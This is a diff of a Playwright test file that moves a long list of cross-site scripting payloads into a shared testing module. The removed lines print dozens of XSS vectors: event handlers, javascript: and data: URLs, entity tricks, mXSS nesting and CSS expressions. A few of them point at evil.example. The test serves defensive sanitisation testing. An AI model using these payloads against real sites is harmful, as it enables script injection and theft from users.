@@ -1,4 +1,5 @@
 import type { Page } from '@playwright/test';
+import { HOSTILE_PAYLOADS as PAYLOADS } from '../src/testing/hostile_payloads.ts';
 import { pushFeeds } from './support/feeds.ts';
 import { chooseRange, openAnalytics } from './support/analytics.ts';
 import { alertOf, expect, signIn, test, type Service } from './support/fixtures.ts';
@@ -43,81 +44,7 @@ import {
 // (the list, "Remove Account", "Time To Post", the Manage cards, the hand-off,
 // the analytics), post texts and outside posts (every Manage tab, the hand-off,
 // the recent posts of the analytics), and feed entries with their authors and
-// the names of feed sources. Each
-// payload that ran would set window.__pwned or open a dialog.
-
-const PAYLOADS = [
-  `<script>window.__pwned = 'script'</script>`,
-  `<img src="x" onerror="window.__pwned = 'img'">`,
-  `<img src=x onerror=alert('img-dialog')>`,
-  `<svg onload="window.__pwned = 'svg'"><circle r="5"></circle></svg>`,
-  `<svg><a xlink:href="javascript:window.__pwned = 'xlink'"><text y="20">svg link</text></a></svg>`,
-  `<svg><script>window.__pwned = 'svg-script'</script></svg>`,
-  `<a href="javascript:window.__pwned = 'link'">a link</a>`,
-  `<a href="  JaVaScRiPt:window.__pwned = 'case'">mixed case</a>`,
-  `<a href="jav&#x09;ascript:window.__pwned = 'entity'">entity</a>`,
-  `<a href="data:text/html,<script>alert('data-link')</script>">data link</a>`,
-  `<a href="vbscript:msgbox(1)">vb</a>`,
-  `<iframe src="javascript:parent.__pwned = 'iframe'"></iframe>`,
-  `<iframe srcdoc="<script>parent.__pwned = 'srcdoc'</script>"></iframe>`,
-  `<iframe src="data:text/html,<script>parent.__pwned = 'data-frame'</script>"></iframe>`,
-  `<object data="javascript:window.__pwned = 'object'"></object><embed src="javascript:window.__pwned = 'embed'">`,
-  `<form action="javascript:window.__pwned = 'form'"><button formaction="javascript:window.__pwned = 'button'">go</button></form>`,
-  `<details open ontoggle="window.__pwned = 'details'"><summary>more</summary></details>`,
-  `<input autofocus onfocus="window.__pwned = 'focus'">`,
-  `<div onmouseover="window.__pwned = 'hover'" style="background:url(javascript:window.__pwned = 'css')">hover</div>`,
-  `<body onload="window.__pwned = 'body'"><meta http-equiv="refresh" content="0;url=javascript:window.__pwned = 'meta'">`,
-  `<base href="javascript:/"><link rel="import" href="data:text/html,x">`,
-  `<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned = 'mxss'">`,
-  `<noscript><p title="</noscript><img src=x onerror=window.__pwned='noscript'>"></noscript>`,
-  `<template><img src=x onerror="window.__pwned = 'template'"></template>`,
-  `<scr<script>ipt>window.__pwned = 'nested'</scr</script>ipt>`,
-  `"><script>window.__pwned = 'break-out'</script><b a="`,
-  `<img src=x onerror=window.__pwned='unclosed'//`,
-  `<b>bold</b> and <i>broken <u>markup`,
-  // Event attributes in the forms old filters missed
-  `<img/src=x/onerror=window.__pwned='slash'>`,
-  `<img src=x onerror\u000c=window.__pwned='formfeed'>`,
-  `<IMG SRC=x ONERROR="window.__pwned = 'upper'">`,
-  `<video><source onerror="window.__pwned = 'video'"></video>`,
-  `<audio src=x onerror="window.__pwned = 'audio'"></audio>`,
-  `<marquee onstart="window.__pwned = 'marquee'">scroll</marquee>`,
-  `<select autofocus onfocus="window.__pwned = 'select'"><option>a</option></select>`,
-  `<textarea autofocus onfocus="window.__pwned = 'textarea'"></textarea>`,
-  `<keygen autofocus onfocus="window.__pwned = 'keygen'">`,
-  `<div draggable="true" ondragstart="window.__pwned = 'drag'">drag</div>`,
-  // SVG and MathML
-  `<svg><animate onbegin="window.__pwned = 'animate'" attributeName="x" dur="1s"></animate></svg>`,
-  `<svg><set attributeName="onmouseover" to="window.__pwned = 'set'"/></svg>`,
-  `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='1' onerror='window.__pwned=1'/></svg>#x"></use></svg>`,
-  `<svg><foreignObject><img src=x onerror="window.__pwned = 'foreign'"></foreignObject></svg>`,
-  `<math><maction actiontype="statusline" xlink:href="javascript:window.__pwned = 'maction'">x</maction></math>`,
-  `<math href="javascript:window.__pwned = 'math-href'"><mi>x</mi></math>`,
-  // Addresses with entity and whitespace tricks
-  `<a href="&#106;avascript:window.__pwned = 'decimal'">decimal</a>`,
-  `<a href="&#x6A;avascript&#x3A;window.__pwned = 'hex'">hex</a>`,
-  `<a href="java&#0;script:window.__pwned = 'null'">null entity</a>`,
-  `<a href=" \u0001javascript:window.__pwned = 'control'">control</a>`,
-  `<a href="javascript&colon;window.__pwned = 'named'">named entity</a>`,
-  `<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">base64</a>`,
-  `<a href="VBScript:msgbox(2)">vb upper</a>`,
-  `<img src="javascript:window.__pwned = 'img-src'">`,
-  // Mis-nested and unclosed tags
-  `<p><b><i>one</b> two</i></p><table><td>cell<script>window.__pwned = 'table'</script>`,
-  `<div><a href="x"><div>nested</a></div>`,
-  `<!--<img src="--><img src=x onerror=window.__pwned='comment'//">`,
-  `<style><img src=x onerror="window.__pwned = 'style-text'"></style>`,
-  // Base, meta, form and srcdoc
-  `<base href="https://evil.example/"><a href="/steal">relative</a>`,
-  `<meta http-equiv="set-cookie" content="pwned=1"><meta charset="UTF-7">`,
-  `<form><input name="x"><button formaction="https://evil.example/">send</button></form>`,
-  `<iframe srcdoc="&lt;img src=x onerror=parent.__pwned='srcdoc-entity'&gt;"></iframe>`,
-  // CSS
-  `<div style="background-image: url('javascript:window.__pwned = 1')">css url</div>`,
-  `<div style="width: expression(window.__pwned = 'expression')">old ie</div>`,
-  `<style>@import 'javascript:window.__pwned=1'; body { background: url(javascript:x) }</style>`,
-  `<span style="behavior: url(#default#time2)">behavior</span>`,
-] as const;
+// the names of feed sources (the payloads: src/testing/hostile_payloads.ts).
 
 const HOLDER = `acme.hostile<img src=x onerror="window.__pwned = 'holder'">`;
 
